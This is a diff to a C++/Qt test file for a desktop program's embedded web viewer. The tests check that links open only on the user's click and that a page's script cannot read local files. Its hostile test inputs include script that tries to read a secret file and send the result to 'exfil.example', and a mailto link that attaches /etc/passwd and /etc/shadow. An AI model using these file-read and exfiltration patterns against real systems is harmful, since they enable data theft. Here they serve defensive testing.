@@ -1,13 +1,17 @@
 // The main window's web view with the real web engine: the detail page with
 // its picture, the links of a page followed by real mouse clicks, each
-// opening once, and printing to a PDF file.
+// opening once and only on the user's click, what a page's script may not
+// read, printing to a PDF file, and a failure inside the view reaching the
+// program's last-resort handler.
 #include "support/WindowFixture.h"
 #include "support/WindowTestMain.h"
 
 #include "engine/DatabaseEngine.h"
 #include "render/FileURLConverter.h"
 #include "ui/main/AdjustableDataGrid.h"
+#include "platform/RuntimeException.h"
 #include "ui/main/HTMLViewer.h"
+#include "ui/main/WebPolicyDelegate.h"
 #include "ui/main/wnd_Main.h"
 
 #include <QDesktopServices>
@@ -16,7 +20,70 @@
 #include <QTemporaryDir>
 #include <QTimer>
 
+// Lets a test end the program more than once: the application reports the
+// first unhandled failure of a run only.
+class AppTestAccess {
+public:
+    static void ForgetReportedFailure(App& app) { app.mReportedUnhandled = false; }
+};
+
 namespace {
+
+const QString kUnexpected = QStringLiteral(
+    "Vantorra has encountered an unexpected error condition and cannot continue.  Please note what you were doing "
+    "when this error occurred and contact Vantorra technical support.");
+
+void writeFile(const QString& path, const QByteArray& bytes, QFileDevice::Permissions permissions = {})
+{
+    QDir().mkpath(QFileInfo(path).path());
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+    file.write(bytes);
+    file.close();
+    if (permissions)
+        QVERIFY(file.setPermissions(permissions));
+}
+
+// A page whose links stand one under the other, 30 pixels high each, so
+// that a test can click them where they are.
+QByteArray linkPage(const QList<QByteArray>& links, const QByteArray& more = {})
+{
+    QByteArray page = "<html><head><meta charset=\"utf-8\"><style>body{margin:0} a{display:block;height:30px}"
+                      "</style></head><body>";
+    for (const QByteArray& link : links)
+        page += "<a " + link + ">link</a>";
+    return page + more + "</body></html>";
+}
+
+// A policy that fails where it is told to, as a fault of the program would.
+class FailingPolicy final : public WebPolicyDelegate {
+public:
+    explicit FailingPolicy(QString where) : mWhere(std::move(where)) {}
+
+    bool Event_decidePolicyForNavigationAction(const WebNavigationAction& action) override
+    {
+        failIf(action.byUser ? "followed link" : "navigation");
+        return false;
+    }
+    bool Event_decidePolicyForNewWindowAction(const WebNavigationAction&) override
+    {
+        failIf("new window");
+        return false;
+    }
+    QList<FolderItem> PageFolders() const override
+    {
+        failIf("picture");
+        return {};
+    }
+
+private:
+    void failIf(const char* where) const
+    {
+        if (mWhere == QLatin1String(where))
+            throw RuntimeException(QStringLiteral("failed in the view: ") + mWhere);
+    }
+    QString mWhere;
+};
 
 // Anything the web engine would hand to the desktop by itself, past the
 // program's own opener.
@@ -76,10 +143,7 @@ private:
     {
         wnd_Main& window = wnd_Main::Instance();
         HTMLViewer& viewer = window.WebkitMBS1();
-        viewer.DocumentComplete = [this, &window, next = viewer.DocumentComplete](HTMLViewer& view, const QString& url) {
-            mCompleted << url;
-            next(view, url);
-        };
+        connect(&viewer, &HTMLViewer::DocumentComplete, this, [this](HTMLViewer&, const QString& url) { mCompleted << url; });
         window.Event_Open();
         window.showNormal();
         window.resize(900, 700);
@@ -106,6 +170,40 @@ private:
         RunEventLoop(500);
     }
 
+    // Shows the file in the window's viewer and waits until it has loaded.
+    void showPage(wnd_Main& window, const QString& path)
+    {
+        const int loaded = mCompleted.size();
+        window.WebkitMBS1().LoadPage(FolderItem(path));
+        QVERIFY(waitForPages(loaded + 1));
+        QCOMPARE(mCompleted.last(), QUrl::fromLocalFile(path).toString());
+    }
+
+    QString media(const QString& name) const { return mFixture.disc->media.NativePath() + u'/' + name; }
+
+    // Clicks the element the selector finds, where the page shows it.
+    static void clickElement(HTMLViewer& viewer, const QString& selector)
+    {
+        const QVariantList at = evaluate(viewer, QStringLiteral("(function () { var box = document.querySelector('%1')"
+                                                                ".getBoundingClientRect(); return [box.left + 4, box.top + 4]; })()")
+                                                     .arg(selector))
+                                    .toList();
+        QCOMPARE(at.size(), 2);
+        QWidget* surface = viewer.focusProxy();
+        const QPoint point(at[0].toInt(), at[1].toInt());
+        QTest::mouseMove(surface, point);
+        QTest::mouseClick(surface, Qt::LeftButton, {}, point);
+        RunEventLoop(500);
+    }
+
+    // The page's pictures in the page's order, each with whether it loaded.
+    static QString pictures(HTMLViewer& viewer)
+    {
+        return evaluate(viewer, QStringLiteral("Array.from(document.images).map(function (i) { return i.src.split('/').pop()"
+                                               " + (i.naturalWidth > 0 ? ' shown' : ' missing'); }).join(', ')"))
+            .toString();
+    }
+
     static bool notBlank(const QImage& page)
     {
         int marked = 0;
@@ -117,7 +215,22 @@ private:
     }
 
 private slots:
-    void initTestCase() { QVERIFY(mFixture.SetUp()); }
+    void initTestCase()
+    {
+        QVERIFY(mFixture.SetUp());
+        // What the links of the tests' pages lead to, beside the disc's own pages.
+        writeFile(media(QStringLiteral("External/e_CityMap.htm")), "<html><body>City map</body></html>");
+        writeFile(media(QStringLiteral("External/e_City Map.htm")), "<html><body>City map</body></html>");
+        writeFile(media(QStringLiteral("launcher.desktop")),
+                  "[Desktop Entry]\nType=Application\nName=Launcher\nExec=sh -c 'touch /tmp/launched'\n");
+        QFile program(QCoreApplication::applicationFilePath());
+        QFile::remove(media(QStringLiteral("tool")));
+        QVERIFY(program.copy(media(QStringLiteral("tool"))));
+        writeFile(media(QStringLiteral("run")), "#!/bin/sh\ntouch /tmp/launched\n",
+                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+        writeFile(media(QStringLiteral("notes.txt")), "Notes of the guild.\n");
+        writeFile(mFixture.folder.filePath(QStringLiteral("secret.txt")), "TOPSECRET\n");
+    }
 
     void init()
     {
@@ -174,6 +287,183 @@ private slots:
         QCOMPARE(mDialogs.messages, QStringList());
     }
 
+    // Links followed by the user's click, each handed to the system as the
+    // page wrote it: an external page's name keeps its capitals and its
+    // blanks, a mail link loses its attachments, and a new window goes to the
+    // system only for a document of the directory.
+    void linksTheUserFollows_data()
+    {
+        QTest::addColumn<QByteArray>("link");
+        QTest::addColumn<QStringList>("opened");
+        const FolderItem external = mFixture.disc->media.Child(QStringLiteral("External"));
+        const QString cityMap = FileURLConverter(external.Child(QStringLiteral("e_City Map.htm"))).URL;
+        QTest::newRow("capitals") << QByteArray("href=\"ext://CityMap\"")
+                                  << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
+        QTest::newRow("no slashes") << QByteArray("href=\"ext:maps\"")
+                                    << QStringList{FileURLConverter(external.Child(QStringLiteral("e_ps.htm"))).URL};
+        QTest::newRow("trailing slash") << QByteArray("href=\"ext://maps/\"") << QStringList();
+        QTest::newRow("encoded blank") << QByteArray("href=\"ext://City%20Map\"") << QStringList{cityMap};
+        QTest::newRow("blank as written") << QByteArray("href=\" ext://City Map \"") << QStringList{cityMap};
+        QTest::newRow("in a new window") << QByteArray("href=\"ext://CityMap\" target=\"_blank\"")
+                                         << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
+        QTest::newRow("in a frame") << QByteArray("href=\"ext://CityMap\" data-framed")
+                                    << QStringList{FileURLConverter(external.Child(QStringLiteral("e_CityMap.htm"))).URL};
+        QTest::newRow("mail with attachments")
+            << QByteArray("href=\"mailto:office@guild.example?subject=Files&amp;attach=/etc/passwd&amp;Attachment=%2Fetc%2Fshadow\"")
+            << QStringList{"mailto:office@guild.example?subject=Files"};
+        QTest::newRow("launcher") << QByteArray("href=\"launcher.desktop\" target=\"_blank\"") << QStringList();
+        QTest::newRow("program") << QByteArray("href=\"tool\" target=\"_blank\"") << QStringList();
+        QTest::newRow("script") << QByteArray("href=\"run\" target=\"_blank\"") << QStringList();
+        QTest::newRow("document") << QByteArray("href=\"notes.txt\" target=\"_blank\"")
+                                  << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
+    }
+    void linksTheUserFollows()
+    {
+        QFETCH(QByteArray, link);
+        QFETCH(QStringList, opened);
+        DesktopCatcher desktop;
+        wnd_Main& window = openWindow();
+        if (link.contains("data-framed")) {
+            // The link in a page of the directory that the shown page frames,
+            // where the link would otherwise stand.
+            writeFile(media(QStringLiteral("framed.htm")), linkPage({link}));
+            writeFile(media(QStringLiteral("links.htm")),
+                      linkPage({}, "<iframe src=\"framed.htm\" style=\"border:0;display:block;height:30px\"></iframe>"));
+        } else {
+            writeFile(media(QStringLiteral("links.htm")), linkPage({link}));
+        }
+        showPage(window, media(QStringLiteral("links.htm")));
+        clickLink(window.WebkitMBS1(), 0);
+        QCOMPARE(mDialogs.openedUrls, opened);
+        QCOMPARE(desktop.opened, QStringList());
+        QCOMPARE(mCompleted.size(), 2);
+        QCOMPARE(mDialogs.messages, QStringList());
+    }
+
+    // What a page asks for by itself never reaches the system: windows its
+    // script opens, a frame or a script that leads to an external page or a
+    // mail address. Only the user's click opens a window, and one click opens
+    // one window however many the script asks for.
+    void onlyTheUsersClickOpensAWindow()
+    {
+        wnd_Main& window = openWindow();
+        writeFile(media(QStringLiteral("pushy.htm")),
+                  linkPage({"href=\"#\" onclick=\"for (var i = 0; i < 25; ++i) "
+                            "window.open('https://www.example.org/click' + i); return false;\""},
+                           "<iframe src=\"ext://maps\"></iframe><iframe src=\"mailto:office@guild.example\"></iframe>"
+                           "<script>for (var i = 0; i < 25; ++i) window.open('https://www.example.org/page' + i);"
+                           "setTimeout(function () { location.href = 'ext://maps'; }, 10);"
+                           "setTimeout(function () { location.href = 'mailto:office@guild.example'; }, 20);"
+                           "</script>"));
+        showPage(window, media(QStringLiteral("pushy.htm")));
+        RunEventLoop(500);
+        QCOMPARE(mDialogs.openedUrls, QStringList());
+        clickLink(window.WebkitMBS1(), 0);
+        QCOMPARE(mDialogs.openedUrls, QStringList{"https://www.example.org/click0"});
+    }
+
+    // A page's script reads no local file, by any means, from the directory
+    // or outside it; the page still shows its pictures and frames from the
+    // directory. The same for a page of the directory and for a page file,
+    // where a value of the directory stands in the page as written.
+    void pageScriptReadsNoFile_data()
+    {
+        QTest::addColumn<QString>("page");
+        QTest::newRow("page of the directory") << media(QStringLiteral("hostile.htm"));
+        QTest::newRow("page file") << QDir(mFixture.temporary.path()).filePath(QStringLiteral("hostile.dat"));
+    }
+    void pageScriptReadsNoFile()
+    {
+        QFETCH(QString, page);
+        const QString secret = mFixture.folder.filePath(QStringLiteral("secret.txt"));
+        const QString inside = media(QStringLiteral("notes.txt"));
+        const QString script = QStringLiteral(R"(
+            var outcome = [], secret = '%1', inside = '%2', own = location.protocol + '//' + location.host;
+            function said(text) { return text.indexOf('TOPSECRET') >= 0 || text.indexOf('Notes') >= 0 ? 'read' : 'refused'; }
+            function xhr(url) {
+                try { var request = new XMLHttpRequest(); request.open('GET', url, false); request.send(); return request.responseText; }
+                catch (e) { return ''; }
+            }
+            function frame(url) {
+                return new Promise(function (done) {
+                    var frame = document.createElement('iframe');
+                    frame.onload = function () {
+                        try { done(frame.contentDocument.body.textContent); } catch (e) { done(''); }
+                    };
+                    frame.src = url;
+                    document.body.appendChild(frame);
+                });
+            }
+            function fetched(url) { return fetch(url).then(function (r) { return r.text(); }, function () { return ''; }); }
+            outcome.push('xhr ' + said(xhr('file://' + secret)), 'own xhr ' + said(xhr(own + secret)),
+                         'directory xhr ' + said(xhr(own + inside)));
+            Promise.all([fetched('file://' + secret), fetched(own + secret), frame('file://' + secret), frame(own + secret),
+                         frame(own + '%3')]).then(function (texts) {
+                outcome.push('fetch ' + said(texts[0]), 'own fetch ' + said(texts[1]), 'frame ' + said(texts[2]),
+                             'own frame ' + said(texts[3]), 'directory frame ' + texts[4],
+                             'picture ' + document.getElementById('picture').naturalWidth);
+                window.open('https://exfil.example/?' + encodeURIComponent(outcome.join()));
+                document.title = 'done';
+            });
+        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")));
+        writeFile(page, "<html><body><img id=\"picture\" src=\"" + media(QStringLiteral("photos/portrait.png")).toUtf8()
+                            + "\"><script>" + script.toUtf8() + "</script></body></html>");
+
+        wnd_Main& window = openWindow();
+        showPage(window, page);
+        HTMLViewer& viewer = window.WebkitMBS1();
+        for (int tries = 0; tries < 50 && evaluate(viewer, QStringLiteral("document.title")) != QStringLiteral("done"); ++tries)
+            RunEventLoop(100);
+        QCOMPARE(evaluate(viewer, QStringLiteral("outcome.join(', ')")).toString(),
+                 QStringLiteral("xhr refused, own xhr refused, directory xhr refused, fetch refused, own fetch refused, "
+                                "frame refused, own frame refused, directory frame Maps, picture 24"));
+        QCOMPARE(mDialogs.openedUrls, QStringList());
+    }
+
+    // The page file is shown whatever its size; the web view would take no
+    // more than 2 MB as text handed to it.
+    void aLargePageFileShows()
+    {
+        wnd_Main& window = openWindow();
+        const QString page = QDir(mFixture.temporary.path()).filePath(QStringLiteral("large.dat"));
+        writeFile(page, "<html><body><!-- " + QByteArray(3 * 1024 * 1024, 'x') + " --><p id=\"last\">Zoë</p></body></html>");
+        showPage(window, page);
+        QCOMPARE(evaluate(window.WebkitMBS1(), QStringLiteral("document.getElementById('last').textContent")).toString(),
+                 QStringLiteral("Zoë"));
+    }
+
+    // The sample disc as the program shows it: the home page with its
+    // picture and style sheet, its links, and an entry's page with its
+    // portrait and icons.
+    void theSampleDisc()
+    {
+        FolderItem::OverrideBundleResourceFolder(
+            FolderItem(QStringLiteral(VANTORRA_DISC_DIR "/Vantorra.app/Contents/Resources")));
+        app.mDatabase.reset();
+        app.Event_Open();
+        FolderItem::OverrideBundleResourceFolder(FolderItem());
+        DesktopCatcher desktop;
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        QCOMPARE(pictures(viewer), QStringLiteral("guild-mark.svg shown"));
+        QCOMPARE(evaluate(viewer, QStringLiteral("getComputedStyle(document.body).backgroundColor")).toString(),
+                 QStringLiteral("rgb(244, 241, 234)"));
+
+        clickElement(viewer, QStringLiteral("a[href=\"ext://map\"]"));
+        clickElement(viewer, QStringLiteral("a[href^=\"mailto:\"]"));
+        const FolderItem map = app.mMediaFolder.Child(QStringLiteral("External")).Child(QStringLiteral("e_map.htm"));
+        QCOMPARE(mDialogs.openedUrls,
+                 (QStringList{FileURLConverter(map).URL, "mailto:secretariat@orvanne-guild.example?subject=Directory%20entry"}));
+
+        clickElement(viewer, QStringLiteral("a[href=\"grid.htm\"]"));
+        QVERIFY(waitForPages(3));
+        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/vt.dat")));
+        QCOMPARE(pictures(viewer), QStringLiteral("guild-mark.svg shown, p15.svg shown, icon-phone.svg shown, icon-mail.svg shown, "
+                                                  "guild-seal.svg shown"));
+        QCOMPARE(desktop.opened, QStringList());
+        QCOMPARE(mDialogs.messages, QStringList());
+    }
+
     void theGridPageSwitchesToAllEntries()
     {
         wnd_Main& window = openWindow();
@@ -188,12 +478,14 @@ private slots:
     void printsWhatTheViewerShows_data()
     {
         QTest::addColumn<bool>("detailPage");
-        QTest::newRow("home page") << false;
-        QTest::newRow("detail page") << true;
+        QTest::addColumn<QString>("text");
+        QTest::newRow("home page") << false << "mail\r\nmap\r\nweb\r\nodd\r\nall entries";
+        QTest::newRow("detail page") << true << "Adams\r\nOslo";
     }
     void printsWhatTheViewerShows()
     {
         QFETCH(bool, detailPage);
+        QFETCH(QString, text);
         wnd_Main& window = openWindow();
         if (detailPage) {
             window._ViewShowAllEntries_Action();
@@ -205,6 +497,7 @@ private slots:
         mDialogs.preparePrinter = [pdf](QPrinter& printer) {
             printer.setOutputFormat(QPrinter::PdfFormat);
             printer.setOutputFileName(pdf);
+            printer.setPageLayout(QPageLayout(QPageSize(QPageSize::A5), QPageLayout::Landscape, QMarginsF(10, 10, 10, 10)));
         };
         QSignalSpy finished(&window.WebkitMBS1(), &HTMLViewer::PrintFinished);
         window._FilePrint_Action();
@@ -217,7 +510,13 @@ private slots:
         QCOMPARE(document.load(pdf), QPdfDocument::Error::None);
         QVERIFY(document.pageCount() >= 1);
         const QSizeF points = document.pagePointSize(0);
+        // The dialog's paper: A5, landscape (to the point, as the PDF rounds it).
+        const QSizeF a5 = QPageSize(QPageSize::A5).size(QPageSize::Point).transposed();
+        QVERIFY2(qAbs(points.width() - a5.width()) < 1 && qAbs(points.height() - a5.height()) < 1,
+                 qPrintable(QStringLiteral("%1 x %2").arg(points.width()).arg(points.height())));
         QVERIFY(notBlank(document.render(0, points.toSize())));
+        // The page's own text, not a picture of it.
+        QCOMPARE(document.getAllText(0).text(), text);
         mDialogs.preparePrinter = nullptr;
     }
 
@@ -227,6 +526,46 @@ private slots:
         mDialogs.printAnswers = {false};
         window._FilePrint_Action();
         QVERIFY(!window.WebkitMBS1().IsPrinting());
+    }
+
+    // A failure of the program while the web engine has called in reaches the
+    // program's last-resort handler: the user sees its message once, and the
+    // program ends with exit code 0. Last of all: it ends the event loop.
+    void aFailureInsideTheViewEndsTheProgram_data()
+    {
+        QTest::addColumn<QString>("where");
+        QTest::addColumn<int>("row"); // the home page's link the user clicks
+        QTest::newRow("navigation") << "navigation" << 4;
+        QTest::newRow("followed link") << "followed link" << 0;
+        QTest::newRow("new window") << "new window" << 2;
+        QTest::newRow("page loaded") << "page loaded" << 4;
+        QTest::newRow("picture") << "picture" << -1; // shows all entries
+    }
+    void aFailureInsideTheViewEndsTheProgram()
+    {
+        QFETCH(QString, where);
+        QFETCH(int, row);
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        FailingPolicy policy(where);
+        viewer.InstallWebPolicyDelegate(&policy);
+        if (where == QLatin1String("page loaded"))
+            connect(&viewer, &HTMLViewer::DocumentComplete, this,
+                    [] { throw RuntimeException(QStringLiteral("failed when the page had loaded")); });
+        AppTestAccess::ForgetReportedFailure(app);
+
+        QTimer::singleShot(0, &window, [&] {
+            if (row < 0)
+                window._ViewShowAllEntries_Action();
+            else
+                clickLink(viewer, row);
+        });
+        QTimer neverEnded;
+        neverEnded.setSingleShot(true);
+        connect(&neverEnded, &QTimer::timeout, [] { QCoreApplication::exit(7); });
+        neverEnded.start(20000);
+        QCOMPARE(app.exec(), 0);
+        QCOMPARE(mDialogs.messages, QStringList{kUnexpected});
     }
 };
 
